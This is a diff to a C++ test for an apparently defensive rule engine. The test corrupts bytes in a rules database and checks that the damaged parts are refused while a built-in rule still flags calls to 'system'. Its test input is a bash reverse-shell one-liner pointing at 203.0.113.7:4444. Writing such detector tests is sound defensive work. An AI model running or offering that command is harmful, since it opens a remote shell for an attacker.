@@ -384,29 +384,50 @@ TEST_F(BoundExamples, ADatabaseOfAnotherImageIsNotUsed) {
   }
 }
 
+// The index is checked when a worker maps the file; a function's Hyperscan
+// database the first time a call of that function is judged. Either way a
+// damaged part is never used and the image's verdict stands.
 TEST_F(BoundExamples, ADamagedDatabaseIsRefusedAndTheImageDecides) {
   ASSERT_EQ(run_->status, 0) << run_->err;
   const std::string dir = dir_->path().string();
   const std::string bytes = test_support::read_text(dir + "/.rules.v2");
+  bound_layout::BoundHeader h;
+  std::memcpy(&h, bytes.data(), sizeof h);
+  uint64_t system_db = 0, system_size = 0;
+  for (uint32_t i = 0; i < h.function_count; ++i) {
+    bound_layout::BoundFunction f;
+    std::memcpy(&f, bytes.data() + h.functions + uint64_t{i} * sizeof f, sizeof f);
+    if (std::strcmp(bytes.data() + f.name, "system") == 0) {
+      system_db = f.database;
+      system_size = f.database_size;
+    }
+  }
+  ASSERT_NE(system_db, 0u);
   test_support::OptionsDir opts;
   opts.make_lock_file();
   fs::copy_file(dir + "/.rules", opts.path(".rules"));
   struct Case {
     const char* what;
-    size_t at;
-  } cases[] = {{"in the header", 40}, {"in a function table", 200}, {"in a Hyperscan database", bytes.size() / 2},
-               {"in the last byte", bytes.size() - 1}};
+    uint64_t at;
+    int32_t status;
+  } cases[] = {{"in the header", 40, OVRA_DB_BAD_HEADER},
+               {"in the function table", h.functions + 9, OVRA_DB_BAD_HEADER},
+               {"in the last byte of the index", h.index_size - 1, OVRA_DB_BAD_HEADER},
+               {"in the Hyperscan database of system", system_db + system_size / 2, OVRA_DB_BOUND},
+               {"in its Hyperscan header", system_db + 8, OVRA_DB_BOUND}};
   for (const Case& c : cases) {
     SCOPED_TRACE(c.what);
     std::string damaged = bytes;
     damaged[c.at] = static_cast<char>(damaged[c.at] ^ 0x5A);
     std::ofstream(opts.path(".rules.v2"), std::ios::binary | std::ios::trunc) << damaged;
     ASSERT_EQ(ovra_make_global_copy(nullptr), OVRA_COPY_OK);
-    EXPECT_EQ(ovra_pd_database_status(), OVRA_DB_BAD_HEADER);
-    std::string subject = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
-    CheckResult r;
-    ovra_check_chain(nullptr, &r, 0, "system", subject.data(), subject.size(), 0, 0);
-    EXPECT_EQ(r.rule_id, 1001);
+    EXPECT_EQ(ovra_pd_database_status(), c.status);
+    for (int call = 0; call < 2; ++call) {  // the first call checks the database, the second finds it refused
+      std::string subject = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
+      CheckResult r;
+      ovra_check_chain(nullptr, &r, 0, "system", subject.data(), subject.size(), 0, 0);
+      EXPECT_EQ(r.rule_id, 1001);
+    }
     ovra_free_global_copy();
   }
 }
